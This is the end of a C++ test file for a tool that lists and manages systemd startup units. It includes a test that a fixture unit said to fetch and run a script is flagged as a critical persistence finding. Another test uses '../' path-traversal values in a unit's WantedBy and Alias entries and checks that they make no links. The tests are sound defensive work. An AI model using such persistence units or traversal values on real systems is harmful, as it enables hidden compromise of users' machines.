std::map<std::string, std::string> userStates(const HostFixture& fixture, const std::set<std::string>& names) {
    auto states = unitStates(systemctlListing({"-i", "HOME=" + fixture.home(), "PATH=/usr/bin:/bin",
                                               "SYSTEMCTL_INSTALL_CLIENT_SIDE=1", "systemctl", "--user"}));
    std::erase_if(states, [&](const auto& pair) { return !names.contains(pair.first); });
    return states;
}

TEST(SystemdStartupItems, TheListingNamesWhatStartsAndWhereItLives) {
    FixtureEngine f;
    std::map<std::string, std::pair<std::string, bool>> listed;
    for (const auto& item : f.engine.scan()) listed[item.label] = {item.domain, item.isEnabled};
    // The domains are the Italian labels of an engine run with language "it".
    const std::map<std::string, std::pair<std::string, bool>> expected = {
        {"apt-daily.timer", {"Daemon", true}},      {"e2scrub_reap.service", {"Daemon", true}},
        {"fstrim.timer", {"Daemon", true}},         {"getty@.service", {"Daemon", true}},
        {"serial-getty@.service", {"Daemon", true}}, {"systemd-timesyncd.service", {"Daemon", true}},
        {"dirmngr.socket", {"Sistema", true}},      {"gpg-agent.socket", {"Sistema", true}},
        {"hidden.service", {"Sistema", true}},      {"updater.service", {"Sistema", true}},
        {"cleanup.timer", {"Utente", true}},        {"journal.service", {"Utente", false}},
        {"mirror.service", {"Utente", true}},       {"notes-sync.service", {"Utente", true}},
    };
    EXPECT_EQ(listed, expected);
    const StartupItem mirror = f.item("mirror.service", "Utente");
    // mirror.service's drop-in replaces the file's rsync command, so the listed program is curl.
    EXPECT_EQ(mirror.program, "/usr/bin/curl") << "the drop-in's command, not the file's rsync";

    // The integrity check reads this list: the unit that fetches and runs a script is found.
    const auto findings = IntegrityChecks::persistenceFindings(f.engine.scan(), f.fixture.home(), MacRoot::current());
    const auto hidden = std::find_if(findings.begin(), findings.end(), [&](const SecurityFinding& finding) {
        return finding.path == f.fixture.home() + "/.local/share/systemd/user/hidden.service";
    });
    ASSERT_NE(hidden, findings.end());
    EXPECT_EQ(hidden->title, "Comando persistente sospetto · hidden.service");
    EXPECT_EQ(hidden->level, ProtectionLevel::critical);
}

TEST(SystemdStartupItems, TheSwitchMovesAUnitWithItsLinksAndSystemctlAgrees) {
    FixtureEngine f;
    const std::set<std::string> names{"cleanup.timer", "journal.service", "mirror.service", "notes-sync.service"};
    const auto agree = [&](const char* step) {
        if (!hasSystemctl()) return;
        auto listed = f.homeListing();
        std::erase_if(listed, [&](const auto& pair) { return !names.contains(pair.first); });
        const std::set<std::string> own{"cleanup.timer", "journal.service", "mirror.service", "notes-sync.service"};
        expectSameListing(listed, userStates(f.fixture, names), {}, own, step);
    };
    agree("before");

    // Switching off moves the unit into the store and records each of its links under
    // store/.links/<unit>/<folder>. The link in the units folder goes, while the drop-ins stay in
    // place. The stored unit is listed as "Disabilitato" with the same program.
    f.engine.setEnabled(f.item("mirror.service", "Utente"), false);
    EXPECT_TRUE(fs::exists(f.store() + "/mirror.service"));
    EXPECT_EQ(fs::read_symlink(f.store() + "/.links/mirror.service/default.target.wants/mirror.service"), "../mirror.service");
    EXPECT_FALSE(fs::is_symlink(f.userUnits() + "/default.target.wants/mirror.service"));
    EXPECT_TRUE(fs::exists(f.userUnits() + "/mirror.service.d/override.conf")) << "the drop-ins wait where they are";
    EXPECT_FALSE(f.item("mirror.service", "Disabilitato").isEnabled);
    EXPECT_EQ(f.item("mirror.service", "Disabilitato").program, "/usr/bin/curl");
    agree("switched off");

    // Switching back on restores the recorded link and empties the store of the unit and of its
    // links record.
    f.engine.setEnabled(f.item("mirror.service", "Disabilitato"), true);
    EXPECT_EQ(fs::read_symlink(f.userUnits() + "/default.target.wants/mirror.service"), "../mirror.service");
    EXPECT_FALSE(fs::exists(f.store() + "/.links/mirror.service"));
    EXPECT_FALSE(fs::exists(f.store() + "/mirror.service"));
    EXPECT_TRUE(f.item("mirror.service", "Utente").isEnabled);

    // Never switched on: the links its [Install] asks for.
    f.engine.setEnabled(f.item("journal.service", "Utente"), true);
    EXPECT_EQ(fs::read_symlink(f.userUnits() + "/default.target.wants/journal.service"), "../journal.service");
    EXPECT_TRUE(f.item("journal.service", "Utente").isEnabled);
    agree("switched on");

    // Removal moves the timer to the user's Trash and takes its link with it. The wants folder
    // left empty is removed too, while the service the timer starts stays.
    EXPECT_EQ(f.engine.remove({f.item("cleanup.timer", "Utente")}).moved.size(), 1U);
    EXPECT_FALSE(fs::is_symlink(f.userUnits() + "/timers.target.wants/cleanup.timer"));
    EXPECT_FALSE(fs::exists(f.userUnits() + "/timers.target.wants")) << "its emptied folder goes too";
    EXPECT_TRUE(fs::exists(f.fixture.home() + "/.local/share/Trash/files/cleanup.timer"));
    EXPECT_TRUE(fs::exists(f.userUnits() + "/cleanup.service")) << "the unit it started stays";
    agree("removed");

    // The fake systemctl saw one stop per switch-off or removal and one start per switch-on, in
    // the order they were made.
    const std::vector<std::vector<std::string>> calls = {{"--user", "stop", "mirror.service"},
                                                         {"--user", "start", "mirror.service"},
                                                         {"--user", "start", "journal.service"},
                                                         {"--user", "stop", "cleanup.timer"}};
    EXPECT_EQ(f.systemctl.calls(), calls);
}

TEST(SystemdStartupItems, TheSwitchRefusesWhatIsNotTheUsersAndNeverLinksOutsideTheFolder) {
    FixtureEngine f;
    // Units of the machine or outside the user's own folder are only listed.
    f.engine.setEnabled(f.item("hidden.service", "Sistema"), false);
    f.engine.setEnabled(f.item("fstrim.timer", "Daemon"), false);
    EXPECT_TRUE(fs::is_symlink(f.userUnits() + "/default.target.wants/hidden.service"));
    EXPECT_TRUE(f.systemctl.calls().empty());

    // Back from the store onto a unit of that name made meanwhile: the move's error, and the
    // stored unit keeps its links.
    f.engine.setEnabled(f.item("notes-sync.service", "Utente"), false);
    // A new file now takes the name that the stored unit would return to.
    f.fixture.copy.writeFile("host/home/user/.config/systemd/user/notes-sync.service", "[Service]\nExecStart=/bin/new\n");
    try {
        f.engine.setEnabled(f.item("notes-sync.service", "Disabilitato"), true);
        FAIL() << "a unit was replaced";
    } catch (const fsx::SystemError& error) {
        // The return is refused with EEXIST. The stored unit's links record stays, and the new
        // file is left untouched.
        EXPECT_EQ(error.errnoValue(), EEXIST);
    }
    EXPECT_TRUE(fs::is_symlink(f.store() + "/.links/notes-sync.service/default.target.wants/notes-sync.service"));
    EXPECT_EQ(readFile(f.userUnits() + "/notes-sync.service"), "[Service]\nExecStart=/bin/new\n");

    // An [Install] that names places outside the folder makes no link there.
    f.fixture.copy.writeFile("host/home/user/.config/systemd/user/escape.service",
                             "[Service]\nExecStart=/bin/true\n[Install]\nWantedBy=../../../../../tmp/x.target default.target\n"
                             "Alias=../../../escaped.service\n");
    // The WantedBy and Alias entries that climb out of the folder with ".." make no link. Only
    // default.target gets one.
    f.engine.setEnabled(f.item("escape.service", "Utente"), true);
    EXPECT_EQ(fs::read_symlink(f.userUnits() + "/default.target.wants/escape.service"), "../escape.service");
    EXPECT_FALSE(fs::exists(f.fixture.root() + "/escaped.service"));
    EXPECT_FALSE(fs::exists(f.fixture.home() + "/escaped.service"));
    std::vector<std::string> made;
    // The whole copy is searched for links named escape.service. Exactly one, in
    // default.target.wants, may exist.
    for (const auto& entry : fs::recursive_directory_iterator(f.fixture.copy.path())) {
        if (entry.is_symlink() && entry.path().filename() == "escape.service") made.push_back(entry.path());
    }
    EXPECT_EQ(made, std::vector<std::string>{f.userUnits() + "/default.target.wants/escape.service"});
}

}  // namespace
}  // namespace corvane
